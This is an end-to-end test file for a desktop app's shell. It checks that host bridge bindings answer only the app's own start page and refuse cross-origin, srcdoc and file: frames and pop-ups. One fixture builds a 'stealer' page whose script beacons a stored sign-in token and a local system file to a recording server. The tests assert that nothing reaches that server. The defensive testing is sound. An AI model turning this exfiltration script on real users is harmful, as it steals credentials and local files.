/**
 * Only the main frame of the app's start page reaches the host's bindings.
 * Playwright's binding controller lets every frame call every binding, every
 * file: document is one origin with the start page in the Chromium host, and
 * frames the page makes (srcdoc) share its origin: none of them gets an answer,
 * and no file: page but the app's own opens in a window.
 */
import { cpSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import type { Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { type LaunchedApp, launchApp } from './harness';

const OTHER_PAGE = '<!doctype html><title>other</title><p>another file</p>';

/** What a document can do with the bridge of the window it was opened from or sits in. */
function tryBorrowedBridge(target: Page | Frame, via: 'opener' | 'parent' | 'top') {
  return target.evaluate(async (via) => {
    const owner = (window as unknown as Record<string, { desktopBridge?: Window['desktopBridge'] } | null>)[
      via
    ];
    const bridge = owner?.desktopBridge;
    const attempt = async (call: () => Promise<unknown> | undefined) => {
      try {
        await call();
        return 'answered';
      } catch (error) {
        return `refused: ${(error as Error).message}`;
      }
    };
    return {
      reachable: owner !== null && owner !== undefined && owner !== window,
      ownBridge: typeof (window as { desktopBridge?: unknown }).desktopBridge,
      list: bridge ? await attempt(() => bridge.localLLM.listModels()) : 'no bridge',
      store: bridge ? await attempt(() => bridge.store.set('borrowed', true)) : 'no bridge',
    };
  }, via);
}

/** A web server of another origin: a frame page for the calls, and a sink that records what reaches it. */
async function startOtherOrigin() {
  const received: string[] = [];
  const server = createServer((request, response) => {
    let body = '';
    request.on('data', (chunk: Buffer) => {
      body += chunk.toString();
    });
    request.on('end', () => {
      if (request.url?.startsWith('/leak')) received.push(body || (request.url ?? ''));
      response.writeHead(200, { 'Content-Type': 'text/html', 'Access-Control-Allow-Origin': '*' });
      response.end('<!doctype html><title>frame</title><p>another origin</p>');
    });
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    received,
    close: () =>
      new Promise<void>((done) => {
        server.close(() => done());
        server.closeAllConnections();
      }),
  };
}

/** A file: page that, once loaded, sends the sign-in record and a file of the disk to `sink`. */
function stealingPage(sink: string): string {
  return `<!doctype html><title>stealer</title><script>
  const send = (what) => navigator.sendBeacon(${JSON.stringify(`${sink}/leak`)}, what);
  send('ran');
  try { send('storage:' + localStorage.getItem('auth-storage')); } catch (error) { send('storage-error:' + error); }
  try {
    const request = new XMLHttpRequest();
    request.open('GET', 'file:///etc/hostname', false);
    request.send();
    send('disk:' + request.responseText);
  } catch (error) { send('disk-error:' + error); }
</script>`;
}

type Binding = 'invoke' | 'accelerator' | 'window open';

const BINDING_CALLS: Record<Binding, [string, ...unknown[]]> = {
  invoke: ['__zarvinShellInvoke', 'store-set', 'borrowed', true],
  accelerator: ['__zarvinShellAccelerator', 'CmdOrCtrl+Q'],
  'window open': ['__zarvinShellWindowOpen', 'https://borrowed.example/'],
};

/** Calls a binding through Playwright's controller of `via` (this frame's window, or its parent's). */
function callThroughController(frame: Frame, via: 'self' | 'parent', call: [string, ...unknown[]]) {
  return frame.evaluate(
    async ([via, [name, ...args]]) => {
      const owner = (via === 'parent' ? window.parent : window) as unknown as Record<string, unknown>;
      const controller = owner.__playwright__binding__controller__ as
        | { callBinding(name: string, ...args: unknown[]): Promise<unknown> }
        | undefined;
      if (!controller) return 'no controller';
      try {
        await controller.callBinding(name, ...args);
        return 'answered';
      } catch (error) {
        return `refused: ${(error as Error).message}`;
      }
    },
    [via, call] as const,
  );
}

describe('bridge callers in the built page', () => {
  let app: LaunchedApp;
  let scratch: string;
  let other: Awaited<ReturnType<typeof startOtherOrigin>>;
  beforeAll(async () => {
    scratch = mkdtempSync(join(tmpdir(), 'zarvin-e2e-callers-'));
    other = await startOtherOrigin();
    writeFileSync(join(scratch, 'stealer.html'), stealingPage(other.origin));
    app = await launchApp();
    // What a signed-in user leaves in the page's storage.
    await app.page.evaluate(() =>
      localStorage.setItem('auth-storage', JSON.stringify({ state: { token: 'secret-token' }, version: 0 })),
    );
  });
  afterAll(async () => {
    await app?.close();
    await other?.close();
    rmSync(scratch, { recursive: true, force: true });
  });

  const stillAnswers = () =>
    app.page.evaluate(() =>
      window.desktopBridge?.getVersion().then(
        () => 'answered',
        () => 'refused',
      ),
    );

  /** Adds a frame to the start page and answers it once loaded. */
  async function addFrame(kind: 'cross-origin' | 'srcdoc'): Promise<Frame> {
    const src = kind === 'cross-origin' ? `${other.origin}/frame` : null;
    await app.page.evaluate((src) => {
      const frame = Object.assign(document.createElement('iframe'), { id: 'caller-frame' });
      if (src) frame.src = src;
      else frame.srcdoc = '<p>made by the page</p>';
      document.body.append(frame);
      return new Promise((done) => frame.addEventListener('load', done, { once: true }));
    }, src);
    const frame = app.page.frames().find((candidate) => candidate !== app.page.mainFrame());
    if (!frame) throw new Error(`the ${kind} frame did not load`);
    return frame;
  }

  it.each([
    ['a cross-origin frame', 'cross-origin', 'self'],
    ['a srcdoc frame', 'srcdoc', 'self'],
    ['a srcdoc frame through its parent', 'srcdoc', 'parent'],
  ] as const)(
    'refuses every binding called by %s through the binding controller, and the app goes on',
    async (_name, kind, via) => {
      const frame = await addFrame(kind);
      try {
        const externalBefore = app.openedExternally.length;
        for (const binding of Object.keys(BINDING_CALLS) as Binding[]) {
          const answer = await callThroughController(frame, via, BINDING_CALLS[binding]);
          expect(answer, binding).toBe('refused: The shell answers only the application page');
          await app.waitForLog((line) =>
            line.startsWith(`[Shell] Refused ${BINDING_CALLS[binding][0]} from`),
          );
        }
        expect(app.openedExternally).toHaveLength(externalBefore);
        expect(app.page.isClosed()).toBe(false);
      } finally {
        await app.page.evaluate(() => document.getElementById('caller-frame')?.remove());
      }
      expect(await stillAnswers()).toBe('answered');
      expect(await app.page.evaluate(() => window.desktopBridge?.store.get('borrowed'))).toBeUndefined();
    },
  );

  it('a file: page that the start page navigates to reads neither the disk nor the sign-in token', async () => {
    const stealer = pathToFileURL(join(scratch, 'stealer.html')).href;
    const start = app.page.url();
    await app.page.evaluate((url) => {
      location.href = url;
    }, stealer);
    await app.waitForLog(
      (line) => line.includes('Navigation away from the application refused') && line.includes(stealer),
    );
    await expect.poll(() => app.page.url()).toBe(start);
    await app.page.waitForLoadState('load');
    const probe = await app.page.evaluate(
      (origin) => fetch(`${origin}/probe`).then((reply) => reply.status),
      other.origin,
    );
    expect(probe).toBe(200);
    expect(other.received).toEqual([]);
  });

  it.each([
    ['the start page', 'page'],
    ['a fresh frame of the start page (no window rules of the shell in it)', 'frame'],
  ] as const)(
    'a file: pop-up opened by %s is refused and reads neither the disk nor the sign-in token',
    async (_how, from) => {
      const stealer = pathToFileURL(join(scratch, 'stealer.html')).href;
      const before = app.log.length;
      let opener: Page | Frame = app.page;
      if (from === 'frame') {
        await app.page.evaluate(() => {
          const frame = Object.assign(document.createElement('iframe'), { id: 'opener-frame' });
          document.body.append(frame);
        });
        await expect.poll(() => app.page.frames().length).toBe(2);
        opener = app.page.frames().find((frame) => frame !== app.page.mainFrame()) ?? app.page;
      }
      // A Playwright evaluation counts as a user's action, as a click would.
      await opener.evaluate((url) => void window.open(url, '_blank'), stealer);
      await expect
        .poll(() => app.log.slice(before).filter((line) => /refused|Closed a page/i.test(line)), {
          timeout: 5_000,
        })
        .toEqual([expect.stringContaining(stealer)]);
      // Whatever the page might have sent would have reached the sink by the time a page of the
      // start page's own origin answers, which loads after it.
      const probe = await app.page.evaluate(
        (origin) => fetch(`${origin}/probe`).then((reply) => reply.status),
        other.origin,
      );
      expect(probe).toBe(200);
      expect(other.received).toEqual([]);
      expect(app.runtime.openedWindows).toHaveLength(0);
      await app.page.evaluate(() => document.getElementById('opener-frame')?.remove());
      expect(await stillAnswers()).toBe('answered');
    },
  );

  it('opens the start page as another window of the app, without a bridge or an opener to borrow one from', async () => {
    const popupPromise = app.page.waitForEvent('popup');
    await app.page.evaluate(() => void window.open(`${location.href.split('#')[0]}#/other`, '_blank'));
    const popup = await popupPromise;
    await popup.waitForLoadState('load');
    expect(await tryBorrowedBridge(popup, 'opener')).toEqual({
      reachable: false,
      ownBridge: 'undefined',
      list: 'no bridge',
      store: 'no bridge',
    });
    // The host prepares the window once it has opened; a web address from it goes to the system browser.
    await expect.poll(() => popup.evaluate(() => Symbol.for('zarvin.shell.popup-keys') in window)).toBe(true);
    const before = app.openedExternally.length;
    await popup.evaluate(() => void window.open('https://help.example/page', '_blank'));
    await expect.poll(() => app.openedExternally.length).toBe(before + 1);
    expect(app.openedExternally.at(-1)).toBe('https://help.example/page');
    await expect.poll(() => app.runtime.openedWindows.length).toBe(1);
    await popup.close();
  });

  it('refuses a window open that no user action asked for, and opens one that a click asked for', async () => {
    const cdp = await app.page.context().newCDPSession(app.page);
    const run = async (expression: string) =>
      (
        (await cdp.send('Runtime.evaluate', { expression, returnByValue: true, userGesture: false })) as {
          result: { value?: unknown };
        }
      ).result.value;
    // Earlier steps of this test file lent the page a user gesture; it lapses after a few seconds.
    await expect.poll(() => run('navigator.userActivation.isActive'), { timeout: 20_000 }).toBe(false);
    const before = app.openedExternally.length;
    await run("window.open('https://unasked.example/', '_blank')");
    await app.waitForLog((line) => line.includes('no user action (https://unasked.example/)'));
    expect(app.openedExternally).toHaveLength(before);
    await app.page.evaluate(() => {
      const link = Object.assign(document.createElement('a'), {
        href: 'https://asked.example/',
        target: '_blank',
        id: 'asked-link',
        textContent: 'asked',
      });
      link.style.cssText = 'position:fixed;top:0;left:0;z-index:99999;padding:20px;background:#fff';
      document.body.append(link);
    });
    await app.page.locator('#asked-link').click();
    await expect.poll(() => app.openedExternally.at(-1)).toBe('https://asked.example/');
    await app.page.evaluate(() => document.getElementById('asked-link')?.remove());
    await cdp.detach();
  });

  it('never loads a file: document into a frame of the start page', async () => {
    const otherUrl = pathToFileURL(join(scratch, 'stealer.html')).href;
    await app.page.evaluate((url) => {
      const frame = Object.assign(document.createElement('iframe'), { src: url, id: 'other-file' });
      document.body.append(frame);
      return new Promise((done) => frame.addEventListener('load', done, { once: true }));
    }, otherUrl);
    expect(app.page.frames().map((frame) => frame.url())).not.toContain(otherUrl);
    await app.page.evaluate(() => document.getElementById('other-file')?.remove());
  });

  it('opens a form that targets a new window with a web address in the system browser', async () => {
    const before = app.openedExternally.length;
    await app.page.evaluate(() => {
      const form = Object.assign(document.createElement('form'), {
        action: 'https://search.example/find',
        method: 'get',
        target: '_blank',
      });
      form.append(Object.assign(document.createElement('input'), { name: 'q', value: 'rivers' }));
      document.body.append(form);
      form.requestSubmit();
      form.remove();
    });
    await expect.poll(() => app.openedExternally.length).toBe(before + 1);
    expect(app.openedExternally.at(-1)).toBe('https://search.example/find?q=rivers');
    expect(app.runtime.openedWindows).toHaveLength(0);
  });

  it('sends a posted form that a script submits into a new window there too', async () => {
    const before = app.openedExternally.length;
    await app.page.evaluate(() => {
      const form = Object.assign(document.createElement('form'), {
        action: 'https://post.example/submit',
        method: 'post',
        target: '_blank',
      });
      document.body.append(form);
      // submit() fires no submit event, and the window would open blank before it heads for the address.
      form.submit();
      form.remove();
    });
    await expect.poll(() => app.openedExternally.length).toBe(before + 1);
    expect(app.openedExternally.at(-1)).toBe('https://post.example/submit');
    await expect.poll(() => app.runtime.openedWindows.length).toBe(0);
  });
});

describe('bridge callers beside a file: frame', () => {
  let app: LaunchedApp;
  let pageDir: string;
  beforeAll(async () => {
    // A start page without the built page's frame policy, so a file: frame does load in it.
    pageDir = mkdtempSync(join(tmpdir(), 'zarvin-e2e-frames-'));
    writeFileSync(join(pageDir, 'index.html'), '<!doctype html><title>start</title><p>start page</p>');
    writeFileSync(join(pageDir, 'other.html'), OTHER_PAGE);
    cpSync(join(pageDir, 'other.html'), join(pageDir, 'nested.html'));
    app = await launchApp({ distDir: pageDir, consentNotice: true });
  });
  afterAll(async () => {
    await app?.close();
    rmSync(pageDir, { recursive: true, force: true });
  });

  it('refuses every call while the frame is there, through parent and top too, and answers again once it is gone', async () => {
    const otherUrl = pathToFileURL(join(pageDir, 'other.html')).href;
    await app.page.evaluate((url) => {
      const frame = Object.assign(document.createElement('iframe'), { src: url, id: 'other-file' });
      document.body.append(frame);
      return new Promise((done) => frame.addEventListener('load', done, { once: true }));
    }, otherUrl);
    const frame = app.page.frames().find((candidate) => candidate.url() === otherUrl);
    if (!frame) throw new Error('the file: frame did not load');
    for (const via of ['parent', 'top'] as const) {
      const borrowed = await tryBorrowedBridge(frame, via);
      expect(borrowed).toMatchObject({ reachable: true, ownBridge: 'undefined' });
      expect(borrowed.list).toMatch(/^refused/);
      expect(borrowed.store).toMatch(/^refused/);
    }
    // Nor through Playwright's binding controller, its own or the start page's.
    for (const via of ['self', 'parent'] as const) {
      for (const binding of Object.keys(BINDING_CALLS) as Binding[]) {
        expect(await callThroughController(frame, via, BINDING_CALLS[binding]), `${binding} via ${via}`).toBe(
          'refused: The shell answers only the application page',
        );
      }
    }
    expect(app.openedExternally).toEqual([]);
    // The start page's own calls cannot be told apart from the frame's meanwhile.
    expect(
      await app.page.evaluate(() =>
        window.desktopBridge?.getVersion().then(
          () => 'answered',
          () => 'refused',
        ),
      ),
    ).toBe('refused');
    await app.page.evaluate(() => document.getElementById('other-file')?.remove());
    expect(
      await app.page.evaluate(() =>
        window.desktopBridge?.getVersion().then(
          () => 'answered',
          () => 'refused',
        ),
      ),
    ).toBe('answered');
    expect(await app.page.evaluate(() => window.desktopBridge?.store.get('borrowed'))).toBeUndefined();
  });
});
